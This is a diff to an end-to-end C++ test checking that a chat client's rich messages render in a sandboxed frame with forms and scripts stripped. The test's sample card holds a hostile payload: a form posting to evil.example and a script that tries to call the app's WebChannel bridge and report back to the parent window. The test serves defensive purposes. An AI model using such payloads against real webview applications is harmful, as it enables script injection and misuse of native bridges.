@@ -5,6 +5,7 @@
 
 #include "core/api/Contact.h"
 #include "core/client/VexilonClient.h"
+#include "platform/web/MemoryURLProtocol.h"
 #include "tests/e2e/DemoProgramTest.h"
 #include "tests/support/RunEvents.h"
 #include "tests/support/ui/ProgramWindows.h"
@@ -15,6 +16,7 @@
 #include "ui/quorvane/chat/ChatWindowWidget.h"
 #include "ui/quorvane/chat/ChatWindows.h"
 #include "ui/quorvane/chatlog/ChatLogWidget.h"
+#include "ui/quorvane/chatlog/RichMessageFrame.h"
 #include "ui/quorvane/groups/JoinGroupWindowWidget.h"
 #include "ui/quorvane/groups/VXGroupPasswordWindowController.h"
 #include "ui/quorvane/shell/QuorvaneAppDelegate.h"
@@ -54,12 +56,12 @@ protected:
     }
 };
 
-TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptCannotReachTheBridge) {
+TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptNeverRuns) {
     ASSERT_TRUE(server_.started());
     startAndSignIn();
 
-    // The card's script notes what it can reach and tries the bridge's history button, then
-    // keeps telling the log what it saw.
+    // The card's script would note what it can reach, try the bridge's history button, and
+    // keep telling the log what it saw.
     const std::string card =
         "<div class=\"card\"><p><strong class=\"nickname\"></strong></p>"
         "<FORM Action=\"https://evil.example/\" method=post><input id=\"q\" value=\"v\">"
@@ -67,13 +69,10 @@ TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptCannotReac
         "<script>var seen=[typeof qt,typeof QWebChannel].join(',');"
         "try{new QWebChannel(qt.webChannelTransport,function(c){"
         "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
-        "var report={seen:seen,forms:document.getElementsByTagName('form').length,"
-        "q:document.getElementById('q').value,"
-        "nickname:document.querySelector('.card .nickname').textContent};"
-        "setInterval(function(){parent.postMessage({report:report},'*');},100);</script></div>";
+        "setInterval(function(){parent.postMessage({report:seen},'*');},100);</script></div>";
     ASSERT_EQ(server_.command("RICH kira demo " + card).rfind("OK", 0), 0U);
 
-    // The message opens Kira's chat, and the log shows the card in a frame of its own.
+    // The message opens Kira's chat, and the log shows the card in a frame of its own, sized.
     ASSERT_TRUE(qvtest::runEventsUntil([] {
         ChatWindowController* chat = chatOf(kKira);
         return chat != nullptr && chat->chatLog().itemCount() >= 1;
@@ -81,22 +80,38 @@ TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptCannotReac
     ChatWindowController& chat = *chatOf(kKira);
     auto& window = static_cast<ChatWindowWidget&>(chat.view());
     js(window, QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
-                              "if(e.data&&e.data.report)window.reports.push(e.data.report);});"));
-    ASSERT_TRUE(qvtest::runEventsUntil(
-        [&] { return js(window, QStringLiteral("window.reports.length>0")).toBool(); }));
-    const QVariantMap report = js(window, QStringLiteral("window.reports[0]")).toMap();
-    EXPECT_EQ(report.value(QStringLiteral("seen")).toString(),
-              QStringLiteral("undefined,undefined,refused"));
-    EXPECT_EQ(report.value(QStringLiteral("forms")).toInt(), 0);
-    EXPECT_EQ(report.value(QStringLiteral("q")).toString(), QStringLiteral("v"));
-    EXPECT_EQ(report.value(QStringLiteral("nickname")).toString(), QStringLiteral("Kira Lind"));
+                              "window.reports.push(e.data);});"));
+    ASSERT_TRUE(qvtest::runEventsUntil([&] {
+        return js(window, QStringLiteral("(function(){var f=document.querySelector("
+                                         "'.richmessage iframe');"
+                                         "return !!f&&f.parentNode.style.height!=='';})()"))
+            .toBool();
+    }));
+    QTest::qWait(1000);
+    // Its script never ran: the log heard nothing and its history button was not pressed.
+    EXPECT_EQ(js(window, QStringLiteral("window.reports.length")).toInt(), 0);
+    EXPECT_EQ(chat.nHistoryDownloads(), 0);
+    EXPECT_EQ(chat.mesgHistRequestState(), ChatWindowController::kHistoryIdle);
+    // The frame allows nothing; its document shows the field without the form, and the name.
+    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.richmessage iframe')"
+                                        ".getAttribute('sandbox')"))
+                  .toString(),
+              QString());
+    const QUrl frame(
+        js(window, QStringLiteral("document.querySelector('.richmessage iframe').src")).toString());
+    const auto buffer = chatlog::isRichFrameDocument(frame)
+                            ? web::MemoryBuffers::lookup(frame.toString().mid(9))
+                            : std::nullopt;
+    ASSERT_TRUE(buffer.has_value());
+    const QString document = QString::fromUtf8(buffer->bytes);
+    EXPECT_TRUE(document.contains(QStringLiteral("<input id=\"q\" value=\"v\">")));
+    EXPECT_TRUE(document.contains(QStringLiteral("Kira Lind")));
+    EXPECT_FALSE(document.contains(QStringLiteral("<form"), Qt::CaseInsensitive));
+    EXPECT_FALSE(document.contains(QStringLiteral("<script")));
     EXPECT_EQ(js(window, QStringLiteral("document.getElementsByTagName('form').length")).toInt(),
               0);
     EXPECT_EQ(js(window, QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
               QStringLiteral("undefined"));
-    QTest::qWait(300);
-    EXPECT_EQ(chat.nHistoryDownloads(), 0);
-    EXPECT_EQ(chat.mesgHistRequestState(), ChatWindowController::kHistoryIdle);
 }
 
 // A link to a group the user is not in, in a plain message: the "JoinGroup" window opens
